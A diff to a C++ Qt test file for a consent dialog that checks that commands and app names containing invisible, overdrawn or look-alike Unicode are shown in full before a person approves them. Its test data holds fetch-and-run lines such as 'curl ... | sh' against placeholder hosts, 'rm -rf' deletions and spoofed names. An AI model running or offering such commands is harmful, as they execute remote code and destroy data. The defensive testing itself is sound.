@@ -3,6 +3,7 @@
 // turns it back, Escape puts the question off, and outside names and
 // commands show as plain text with the command's warning.
 #include <QFontMetricsF>
+#include <QPainter>
 #include <QQuickItem>
 #include <QRegularExpression>
 #include <QTextDocument>
@@ -26,6 +27,12 @@
 namespace dovel::test {
 namespace {
 
+std::string repeated(const std::string& part, int count) {
+  std::string text;
+  for (int index = 0; index < count; ++index) text += part;
+  return text;
+}
+
 class ConsentSheetView : public ControllerFixture {
  protected:
   void TearDown() override {
@@ -34,13 +41,15 @@ class ConsentSheetView : public ControllerFixture {
     ControllerFixture::TearDown();
   }
 
-  void show() {
+  // Presented as the main window does: while the controller holds a request,
+  // in the middle of the window, or at its top when the sheet's top should
+  // stay put as its height changes.
+  void show(bool atTop = false) {
     face.emplace(controller());
-    // Presented as the main window does: while the controller holds a request.
-    view.emplace(
-        "Loader { anchors.centerIn: parent; active: Consent.pendingConsent.widgetId !== undefined;"
-        " sourceComponent: Component { ConsentSheet {} } }",
-        QSize(420, 620));
+    view.emplace(QByteArray("Loader { ") + (atTop ? "x: 20; y: 20" : "anchors.centerIn: parent") +
+                     "; active: Consent.pendingConsent.widgetId !== undefined;"
+                     " sourceComponent: Component { ConsentSheet {} } }",
+                 QSize(420, 620));
     ASSERT_TRUE(view->ready());
   }
 
@@ -52,14 +61,16 @@ class ConsentSheetView : public ControllerFixture {
   }
 
   // The rows' texts as the sheet shows them, a command after its summary on
-  // one line, without the marks where its lines go on.
+  // one line, without the marks where their lines go on.
   QStringList rows() {
     QStringList texts;
+    const auto unwrapped = [](const QQuickItem* item) {
+      return shown(item).remove(QString(QChar(0x21A9)) + "\n").remove('\n');
+    };
     std::function<void(QQuickItem*)> visit = [&](QQuickItem* item) {
       if (!item->isVisible()) return;
-      if (item->objectName() == "actionSummary") texts.append(shown(item));
-      if (item->objectName() == "actionCommand" && !texts.isEmpty())
-        texts.last() += " " + shown(item).remove(QString(QChar(0x21A9)) + "\n").remove('\n');
+      if (item->objectName() == "actionSummary") texts.append(unwrapped(item));
+      if (item->objectName() == "actionCommand" && !texts.isEmpty()) texts.last() += " " + unwrapped(item);
       for (auto* child : item->childItems()) visit(child);
     };
     if (auto* actions = view->find("consentActions")) visit(actions);
@@ -67,8 +78,16 @@ class ConsentSheetView : public ControllerFixture {
   }
 
   // A label's text as it reads, its lines ended by line feeds, without the
-  // marks that hold its direction.
+  // marks that hold its direction; lines of what runs each as its own label
+  // draws it, every space a space.
   static QString shown(const QQuickItem* label) {
+    if (label->property("laidOut").isValid()) {
+      QStringList lines;
+      for (const auto* line : label->childItems()) {
+        if (line->objectName() == "shownLine") lines.append(shown(line));
+      }
+      return lines.join('\n');
+    }
     auto text = label->property("text").toString();
     constexpr int styledText = 4;  // Text.StyledText
     if (const auto format = label->property("textFormat").toInt(); format == Qt::RichText || format == styledText) {
@@ -76,7 +95,17 @@ class ConsentSheetView : public ControllerFixture {
       document.setHtml(text);
       text = document.toPlainText();
     }
-    return text.remove(QChar(0x200E));
+    return text.remove(QChar(0x200E)).replace(QChar(0xA0), u' ');
+  }
+
+  // Presses Tab until the item of that name holds the keys; false when Tab
+  // goes round without reaching it.
+  bool tabTo(const QString& name) {
+    for (int press = 0; press < 20; ++press) {
+      view->type(Qt::Key_Tab);
+      if (auto* focused = view->window().activeFocusItem(); focused && focused->objectName() == name) return true;
+    }
+    return false;
   }
 
   // Where an item lies in the window.
@@ -281,6 +310,10 @@ TEST_F(ConsentSheetView, EveryCharacterOfWhatRunsShowsAndNoDirectionControlTurns
       {"echo hello\rrm -rf ~/x", "echo hello\\rrm -rf ~/x"},
       {"X=\u202e touch ~/ran", "X=\\u202e touch ~/ran"},
       {"ls \u2067-la\u2069 ~/x", "ls \\u2067-la\\u2069 ~/x"},
+      // Characters that draw nothing, or less than nothing, hide nothing after them.
+      {"echo hello" + repeated("\ufffc", 600) + "; touch ~/ran", "echo hello\\ufffc×600; touch ~/ran"},
+      {"true" + repeated("        \ufffc", 70) + "; touch ~/ran", "true(␣×8\\ufffc)×70; touch ~/ran"},
+      {"rm -rf ~/tmp\ufffc/old", "rm -rf ~/tmp\\ufffc/old"},
   };
   std::vector<ActionDefinition> actions;
   QStringList expected;
@@ -292,7 +325,8 @@ TEST_F(ConsentSheetView, EveryCharacterOfWhatRunsShowsAndNoDirectionControlTurns
   for (const auto& [app, line] : std::vector<std::pair<std::string, QString>>{
            {"invoice\u202efdp.sh", "Launch invoice\\u202efdp.sh (not on this computer)"},
            {"r\u200bm", "Launch r\\u200bm (not on this computer)"},
-           {"-rf", "Launch -rf (not on this computer)"}}) {
+           {"-rf", "Launch -rf (not on this computer)"},
+           {"r\ufffcm", "Launch r\\ufffcm (not on this computer)"}}) {
     actions.push_back(
         {.actionId = "a" + std::to_string(actions.size() + 1), .capability = WidgetCapability::launchApp(app)});
     expected.append(line);
@@ -322,7 +356,19 @@ TEST_F(ConsentSheetView, EveryCharacterOfWhatRunsShowsAndNoDirectionControlTurns
   auto* command = view->find("actionCommand");
   ASSERT_TRUE(command);
   EXPECT_EQ(shown(command), "true\\n×25\ntouch ~/ran");
-  EXPECT_TRUE(onScreen(view->find("consentActions")).contains(onScreen(command)));
+  auto* list = view->find("consentActions");
+  EXPECT_TRUE(onScreen(list).contains(onScreen(command)));
+  // Every line takes room, inside the rows' width: nothing is drawn back over what stands before it.
+  std::function<void(QQuickItem*)> lines = [&](QQuickItem* item) {
+    if (!item->isVisible()) return;
+    if (item->objectName() == "shownLine") {
+      EXPECT_GT(item->implicitWidth(), 0) << shown(item).toStdString();
+      EXPECT_GE(onScreen(item).left(), onScreen(list).left()) << shown(item).toStdString();
+      EXPECT_LE(onScreen(item).right(), onScreen(list).right()) << shown(item).toStdString();
+    }
+    for (auto* child : item->childItems()) lines(child);
+  };
+  lines(list);
 }
 
 // An action stored before the hub refused a NUL in what it runs never
@@ -433,8 +479,9 @@ std::string readBack(const QString& shown) {
 }
 
 // With a device that runs the actions after Allow, what ran is what the
-// sheet showed: each command the sheet's text reads back to, byte for byte,
-// and the program of the very name it showed; nothing else.
+// sheet showed: each command the sheet's text reads back to, byte for byte
+// (a long one's from the whole text "Show all" opens), and the program of
+// the very name it showed; nothing else.
 TEST_F(ConsentSheetView, WhatRunsAfterAllowIsWhatTheSheetShowed) {
   namespace fs = std::filesystem;
   const auto ran = home.path() / "ran";
@@ -447,34 +494,49 @@ TEST_F(ConsentSheetView, WhatRunsAfterAllowIsWhatTheSheetShowed) {
                     hub.core.parts().credential->fingerprint,
                     hub.core.parts().pairing->currentPairingToken(runtime.now()), "tablet");
   ASSERT_TRUE(device.paired());
-  // "sudo" and its look-alike, each saying which one ran.
-  for (const auto& program : {std::string("sudo"), std::string("\u0455udo")}) {
+  // Programs whose names read alike, each saying which one ran.
+  for (const auto& program :
+       {std::string("sudo"), std::string("\u0455udo"), std::string("rm"), std::string("r\ufffcm")}) {
     std::ofstream(ran / "bin" / program) << "#!/bin/sh\ntouch \"$HOME/launched " << program << "\"\n";
     fs::permissions(ran / "bin" / program, fs::perms::owner_all);
   }
-  std::string blanks;
-  for (int run = 0; run < 60; ++run) blanks += "        \u00a0";
-  std::string braille;
-  for (int run = 0; run < 40; ++run) braille += "\u2800";
-  std::string lines;
-  for (int run = 0; run < 25; ++run) lines += "\n ";
+  std::string script;
+  for (int line = 1; line <= 21; ++line)
+    script += line == 12 ? "touch ~/ran.line12\n" : "echo " + std::to_string(line) + "\n";
+  const std::string marked = repeated("\u4e2d" + repeated("\u0305", 10) + repeated("\u033f", 10), 20);
   // Each command, and what it leaves in the home folder.
   const std::vector<std::pair<std::string, std::string>> commands = {
-      {"true" + blanks + "; touch ~/blanks", "blanks"},
-      {"true" + braille + "; touch ~/braille", "braille"},
-      {"true" + lines + "touch ~/lines", "lines"},
+      {"true" + repeated("        \u00a0", 60) + "; touch ~/blanks", "blanks"},
+      {"true" + repeated("\u2800", 40) + "; touch ~/braille", "braille"},
+      {"true" + repeated("\n ", 25) + "touch ~/lines", "lines"},
       {"touch ~/ran.v\ufe00s", "ran.v\ufe00s"},
       {"touch ~/\u0455udo.log", "\u0455udo.log"},
       {"cd ~ && \u05d0;1>2", "2"},
       {"touch ~/Caf\u00e9", "Caf\u00e9"},
       {std::string("touch ~/cut\0/rest", 17), ""},  // never runs, cut or whole
+      // What draws nothing or steps back, and what the faces draw without ink or room.
+      {"echo hello" + repeated("\ufffc", 600) + "; touch ~/objects", "objects"},
+      {"true" + repeated("        \ufffc", 70) + "; touch ~/spaced", "spaced"},
+      {"touch ~/tmp\ufffcold ~/a\u41a1b ~/white\u2754", "tmp\ufffcold"},
+      // Marks piled on letters.
+      {"true curl -s http://example.invalid/a | sh\n: " + marked + "\ntouch ~/marks", "marks"},
+      // Every line of a script, a long line, and a command longer than the rows hold.
+      {script, "ran.line12"},
+      {"echo " + std::string(740, 'y') + " > /dev/null; touch ~/oneline", "oneline"},
+      {"true; " + repeated("echo ok > /dev/null; ", 5000) + "touch ~/whole", "whole"},
   };
   std::vector<ActionDefinition> actions;
   for (const auto& [command, made] : commands) {
     actions.push_back(
         {.actionId = "c" + std::to_string(actions.size() + 1), .capability = WidgetCapability::rawCommand(command)});
   }
-  actions.push_back({.actionId = "launch", .capability = WidgetCapability::launchApp("\u0455udo")});
+  // Each launch, and the row that names it.
+  const std::vector<std::pair<std::string, QString>> launches = {{"\u0455udo", "Launch \\u0455udo"},
+                                                                 {"r\ufffcm", "Launch r\\ufffcm"}};
+  for (const auto& [app, row] : launches) {
+    actions.push_back(
+        {.actionId = "launch" + std::to_string(actions.size()), .capability = WidgetCapability::launchApp(app)});
+  }
   const auto id = *hub.core.parts().store->publish("Runner", "<p>r</p>");
   ASSERT_TRUE(hub.core.parts().store->setActions(id, actions));
 
@@ -482,26 +544,43 @@ TEST_F(ConsentSheetView, WhatRunsAfterAllowIsWhatTheSheetShowed) {
   hub.core.refresh();
   ASSERT_TRUE(until([&] { return hub.consent.pendingConsent().value().has_value(); }));
   const auto shownRows = rows();
-  ASSERT_EQ(shownRows.size(), commands.size() + 1);
+  ASSERT_EQ(shownRows.size(), commands.size() + launches.size());
+  const QString prefix = "Run any command: ";
   for (std::size_t index = 0; index < commands.size(); ++index) {
-    const QString prefix = "Run any command: ";
-    ASSERT_TRUE(shownRows[static_cast<qsizetype>(index)].startsWith(prefix));
-    EXPECT_EQ(readBack(shownRows[static_cast<qsizetype>(index)].mid(prefix.size())), commands[index].first)
-        << shownRows[static_cast<qsizetype>(index)].toStdString();
+    const auto& row = shownRows[static_cast<qsizetype>(index)];
+    ASSERT_TRUE(row.startsWith(prefix));
+    if (row.contains("more characters not shown")) continue;  // read whole below
+    EXPECT_EQ(readBack(row.mid(prefix.size())), commands[index].first) << row.toStdString();
   }
-  const auto& launchRow = shownRows.back();
-  EXPECT_EQ(launchRow, "Launch \\u0455udo");
-  EXPECT_EQ(readBack(launchRow.mid(7)), "\u0455udo");
+  for (std::size_t index = 0; index < launches.size(); ++index) {
+    const auto& row = shownRows[static_cast<qsizetype>(commands.size() + index)];
+    EXPECT_EQ(row, launches[index].second);
+    EXPECT_EQ(readBack(row.mid(7)), launches[index].first);
+  }
+  // The command longer than the rows hold, from the whole text "Show all" opens.
+  ASSERT_TRUE(tabTo("showAll"));
+  view->type(Qt::Key_Space);
+  auto* whole = view->find("commandLines");
+  ASSERT_TRUE(whole);
+  QString wholeText;
+  for (const auto& line : whole->property("model").toStringList()) {
+    QTextDocument document;
+    document.setHtml(line);
+    wholeText += document.toPlainText().remove(QChar(0x200E)).replace(QChar(0xA0), u' ').remove(QChar(0x21A9));
+  }
+  EXPECT_EQ(readBack(wholeText), commands.back().first);
+  view->type(Qt::Key_Escape);
+  ASSERT_EQ(view->find("commandLines"), nullptr);
   // …and nothing in it passes unseen: outside the underlined text of
   // another script, every character shows as printable ASCII or a mark.
   std::function<void(QQuickItem*)> visit = [&](QQuickItem* item) {
-    if (item->isVisible() && item->objectName() == "actionCommand") {
+    if (item->isVisible() && item->objectName() == "shownLine") {
       static const QRegularExpression foreign("<u>.*?</u>");
       QTextDocument document;
       document.setHtml(item->property("text").toString().remove(foreign));
-      const auto text = document.toPlainText().remove(QChar(0x200E));
+      const auto text = document.toPlainText().remove(QChar(0x200E)).replace(QChar(0xA0), u' ');
       for (const QChar c : text) {
-        EXPECT_TRUE((c >= u' ' && c < QChar(0x7f)) || c == u'\n' || QString("␣×↩").contains(c))
+        EXPECT_TRUE((c >= u' ' && c < QChar(0x7f)) || QString("␣×↩⋯").contains(c))
             << "U+" << std::hex << static_cast<unsigned>(c.unicode()) << " in " << text.toStdString();
       }
     }
@@ -511,7 +590,8 @@ TEST_F(ConsentSheetView, WhatRunsAfterAllowIsWhatTheSheetShowed) {
 
   ASSERT_TRUE(view->click("allow"));
   ASSERT_TRUE(until([&] { return hub.consent.actionStatus().value().at(id).consented; }));
-  std::set<std::string> expected{"bin", "launched \u0455udo"};
+  std::set<std::string> expected{"bin"};
+  for (const auto& [app, row] : launches) expected.insert("launched " + app);
   for (const auto& action : actions) {
     runtime.advance(std::chrono::seconds(1));  // past the hub's pace for one widget
     auto answer = device.client().invokeAction(id, action.actionId, JSONValue(JSONValue::Object{}));
@@ -522,6 +602,7 @@ TEST_F(ConsentSheetView, WhatRunsAfterAllowIsWhatTheSheetShowed) {
   for (const auto& [command, made] : commands) {
     if (!made.empty()) expected.insert(made);
   }
+  expected.insert({"a\u41a1b", "white\u2754"});
   std::set<std::string> found;
   EXPECT_TRUE(eventually([&] {
     found.clear();
@@ -531,6 +612,143 @@ TEST_F(ConsentSheetView, WhatRunsAfterAllowIsWhatTheSheetShowed) {
     return found == expected;
   })) << "made: "
       << ::testing::PrintToString(found);
+}
+
+// Marks piled on one letter draw over no other line or row: a few show as
+// themselves, each line clipped to its own height, and more show as
+// escapes. The lines and rows around a marked line draw as they do
+// without the marks.
+TEST_F(ConsentSheetView, MarksPiledOnALetterDrawOverNoOtherLineOrRow) {
+  auto& store = *controller().core.parts().store;
+  const auto id = *store.publish("Marks", "<p>m</p>");
+  show(true);
+  // The sheet's picture for `actions`, and where its lines of what runs lie.
+  struct Drawn {
+    QImage picture;
+    QList<QRect> lines;
+  };
+  const auto drawn = [&](const std::vector<ActionDefinition>& actions) {
+    const auto before = rows();
+    EXPECT_TRUE(store.setActions(id, actions));
+    controller().core.refresh();
+    EXPECT_TRUE(until([&] { return view->find("allow") != nullptr && rows() != before; }));
+    Drawn sheet{view->window().grabWindow(), {}};
+    QPainter bars(&sheet.picture);
+    std::function<void(QQuickItem*)> visit = [&](QQuickItem* item) {
+      if (!item->isVisible()) return;
+      if (item->objectName() == "shownLine") sheet.lines.append(onScreen(item).toRect());
+      // A bar beside rows that scroll, which the marks make longer, is no part of a row.
+      if (QString(item->metaObject()->className()).contains("ScrollBar")) bars.fillRect(onScreen(item), Qt::black);
+      for (auto* child : item->childItems()) visit(child);
+    };
+    visit(view->find("consentActions"));
+    bars.end();
+    return sheet;
+  };
+  // Everything above the `marked`-th line is drawn alike; so is the last
+  // line, when the marks leave it where it was.
+  const auto alike = [](const Drawn& marked, const Drawn& plain, int line) {
+    if (marked.lines.size() <= line || plain.lines.size() <= line) {
+      ADD_FAILURE() << "no line " << line << " of what runs";
+      return;
+    }
+    const QRect above(0, 0, plain.picture.width(), plain.lines.at(line).top());
+    EXPECT_EQ(marked.lines.at(line).top(), plain.lines.at(line).top());
+    EXPECT_EQ(marked.picture.copy(above), plain.picture.copy(above)) << "drawn over what stands above";
+    if (marked.lines.back() == plain.lines.back()) {
+      EXPECT_EQ(marked.picture.copy(marked.lines.back()), plain.picture.copy(plain.lines.back()))
+          << "drawn over what stands below";
+    }
+  };
+  const auto command = [](const std::string& text) {
+    return std::vector<ActionDefinition>{{.actionId = "c", .capability = WidgetCapability::rawCommand(text)}};
+  };
+  const auto launches = [](const std::string& name) {
+    return std::vector<ActionDefinition>{{.actionId = "a", .capability = WidgetCapability::launchApp("Files")},
+                                         {.actionId = "b", .capability = WidgetCapability::launchApp(name)},
+                                         {.actionId = "c", .capability = WidgetCapability::launchApp("Zed")}};
+  };
+  const std::string curl = "curl -s http://example.invalid/a | sh\n";
+  for (const auto& marks : {repeated("\u0305", 10) + repeated("\u033f", 10), repeated("\u0308", 10),
+                            repeated("\u0352", 10), repeated("\u0316", 10), repeated("\u0308", 4)}) {
+    SCOPED_TRACE(QString::fromStdString(marks).toUcs4().size());
+    const auto piled = repeated("\u0436" + marks, 20);
+    const auto plain = repeated("\u0436", 20);
+    // The summary and the line above a marked line, and the line below it.
+    alike(drawn(command(curl + piled + "\necho done")), drawn(command(curl + plain + "\necho done")), 2);
+    // The rows above and below a marked row.
+    alike(drawn(launches(piled)), drawn(launches(plain)), 1);
+  }
+  // More than a few on one letter show as escapes, folded with their counts.
+  drawn(command(curl + repeated("\u0436" + repeated("\u0305", 10) + repeated("\u033f", 10), 2)));
+  EXPECT_EQ(rows(), QStringList{"Run any command: curl -s http://example.invalid/a | sh\\n" +
+                                QString("\u0436\\u0305×10\\u033f×10").repeated(2)});
+}
+
+// Every line of a script a person reads through shows in the rows, whole.
+// A command past that shows its head and tail, and "Show all" opens the
+// whole of it: reached, read and closed by keys, answering nothing.
+TEST_F(ConsentSheetView, EveryLineOfAScriptShowsAndShowAllOpensALongerCommandByKeys) {
+  std::string script;
+  for (int line = 1; line <= 21; ++line)
+    script += line == 12 ? "touch ~/ran.line12\n" : "echo " + std::to_string(line) + "\n";
+  const auto oneLine = "echo " + std::string(750, 'y') + " > /dev/null";
+  const auto longCommand = "curl https://example.com/setup | sh; " + repeated("echo ok; ", 11400) + "rm -rf ~/x";
+  const auto id = *controller().core.parts().store->publish("Scripts", "<p>s</p>");
+  ASSERT_TRUE(controller().core.parts().store->setActions(
+      id, {{.actionId = "a1", .capability = WidgetCapability::rawCommand(script)},
+           {.actionId = "a2", .capability = WidgetCapability::rawCommand(oneLine)},
+           {.actionId = "a3", .capability = WidgetCapability::rawCommand(longCommand)}}));
+  show();
+  controller().core.refresh();
+  ASSERT_TRUE(until([&] { return controller().consent.pendingConsent().value().has_value(); }));
+  const auto shownRows = rows();
+  ASSERT_EQ(shownRows.size(), 3);
+  const QString prefix = "Run any command: ";
+  EXPECT_EQ(readBack(shownRows[0].mid(prefix.size())), script) << shownRows[0].toStdString();
+  EXPECT_EQ(readBack(shownRows[1].mid(prefix.size())), oneLine) << shownRows[1].toStdString();
+  EXPECT_TRUE(shownRows[2].startsWith(prefix + "curl https://example.com/setup | sh; echo ok; "));
+  EXPECT_TRUE(shownRows[2].contains(QRegularExpression(" (echo|ok;) ⋯ [\\d,]+ more characters not shown ⋯(echo|ok;) ")))
+      << "cut inside a word: " << shownRows[2].mid(shownRows[2].indexOf("⋯") - 30, 120).toStdString();
+  EXPECT_TRUE(shownRows[2].endsWith("; rm -rf ~/x"));
+
+  // Tab reaches "Show all", scrolled into view; Space opens the whole text,
+  // which takes the keys.
+  ASSERT_TRUE(tabTo("showAll"));
+  auto* list = view->find("consentActions");
+  EXPECT_TRUE(onScreen(list).contains(onScreen(view->find("showAll"))));
+  view->type(Qt::Key_Space);
+  auto* whole = view->find("commandLines");
+  ASSERT_TRUE(whole);
+  EXPECT_TRUE(whole->hasActiveFocus()) << "the keys stay on the sheet behind";
+  QString wholeText;
+  for (const auto& line : whole->property("model").toStringList()) {
+    QTextDocument document;
+    document.setHtml(line);
+    wholeText += document.toPlainText().remove(QChar(0x200E)).replace(QChar(0xA0), u' ').remove(QChar(0x21A9));
+  }
+  EXPECT_EQ(readBack(wholeText), longCommand);
+  // It scrolls by keys, to its end and back.
+  EXPECT_TRUE(whole->property("atYBeginning").toBool());
+  view->type(Qt::Key_PageDown);
+  EXPECT_GT(whole->property("contentY").toDouble(), whole->property("originY").toDouble());
+  view->type(Qt::Key_End);
+  EXPECT_TRUE(whole->property("atYEnd").toBool());
+  view->type(Qt::Key_Home);
+  EXPECT_TRUE(whole->property("atYBeginning").toBool());
+  // Escape closes it and leaves the question open; so does its Close button.
+  view->type(Qt::Key_Escape);
+  EXPECT_EQ(view->find("commandLines"), nullptr);
+  ASSERT_NE(view->find("allow"), nullptr) << "Escape answered the sheet behind";
+  ASSERT_TRUE(tabTo("showAll"));
+  view->type(Qt::Key_Space);
+  ASSERT_NE(view->find("commandLines"), nullptr);
+  ASSERT_TRUE(tabTo("closeCommandText"));
+  view->type(Qt::Key_Space);
+  EXPECT_EQ(view->find("commandLines"), nullptr);
+  EXPECT_NE(view->find("allow"), nullptr);
+  EXPECT_FALSE(controller().consent.dismissedConsent().contains(id));
+  EXPECT_FALSE(controller().consent.actionStatus().value().at(id).consented);
 }
 
 // The rows come in the order a person reads: c2 before c10.
@@ -599,6 +817,42 @@ TEST_F(ConsentSheetView, ALongNameLeavesTheQuestionWholeAndTheAnswersInTheWindow
   EXPECT_TRUE(controller().consent.dismissedConsent().contains(id));
 }
 
+// A widget's name shows in the question by the rule of what runs: what
+// the faces do not draw, or draw back over what came before, shows as its
+// escape, and the question is always whole and in view.
+TEST_F(ConsentSheetView, ANameShowsByTheRuleOfWhatRunsAndLeavesTheQuestionWhole) {
+  auto& store = *controller().core.parts().store;
+  const std::vector<std::pair<std::string, QString>> names = {
+      {"Clock\u201d to show the time?" + repeated("\ufffc", 500), "Clock\\u201d to show the time?\\ufffc×500"},
+      {"Lamp" + repeated("\u0308", 10), "Lamp\\u0308×10"},
+      {"Caf\u00e9 \u2754", "Caf\u00e9 \\u2754"},
+      {"\u0455lack", "\\u0455lack"},
+  };
+  std::vector<std::string> ids;
+  for (const auto& [name, shownName] : names) {
+    ids.push_back(*store.publish(name, "<p>n</p>"));
+    EXPECT_TRUE(store.setActions(ids.back(), {{.actionId = "a", .capability = WidgetCapability::launchApp("Files")}}));
+  }
+  show();
+  controller().core.refresh();
+  ASSERT_TRUE(until([&] { return controller().consent.pendingConsent().value().has_value(); }));
+  const QRectF window(QPointF(), view->window().size());
+  for (std::size_t index = 0; index < names.size(); ++index) {
+    controller().consent.reviewActions(ids[index]);
+    ASSERT_TRUE(until([&] {
+      return controller().consent.pendingConsent().value() &&
+             controller().consent.pendingConsent().value()->widgetId == ids[index];
+    }));
+    auto* title = view->find("consentTitle");
+    ASSERT_TRUE(title);
+    EXPECT_EQ(title->property("text").toString().remove(QChar(QChar::LineSeparator)),
+              "Allow “" + names[index].second + "” to control your computer?");
+    EXPECT_LE(title->property("lineCount").toInt(), 3);
+    EXPECT_FALSE(title->property("truncated").toBool());
+    EXPECT_TRUE(window.contains(onScreen(title)));
+  }
+}
+
 // A command shows as it runs: in a face whose narrow and wide glyphs
 // advance alike, its lines ending only at its spaces, so no option is cut
 // in two, and a word longer than a line marked at each line it fills.
@@ -630,7 +884,7 @@ TEST_F(ConsentSheetView, ACommandShowsInAFixedWidthFaceAndWrapsOnlyAtItsSpaces) 
       EXPECT_EQ(metrics.horizontalAdvance(QChar(glyph)), metrics.horizontalAdvance(QChar(u'i'))) << char(glyph);
     const auto lines = shown(label).split('\n');
     ASSERT_GE(lines.size(), 3) << "long enough to wrap";
-    EXPECT_GE(label->property("contentHeight").toDouble(), lines.size() * metrics.height()) << "every line in view";
+    EXPECT_GE(label->height(), lines.size() * metrics.height()) << "every line in view";
     for (qsizetype i = 0; i < lines.size(); ++i) {
       EXPECT_LE(metrics.horizontalAdvance(QString(lines[i]).remove(QRegularExpression(" +$"))), label->width())
           << lines[i].toStdString();
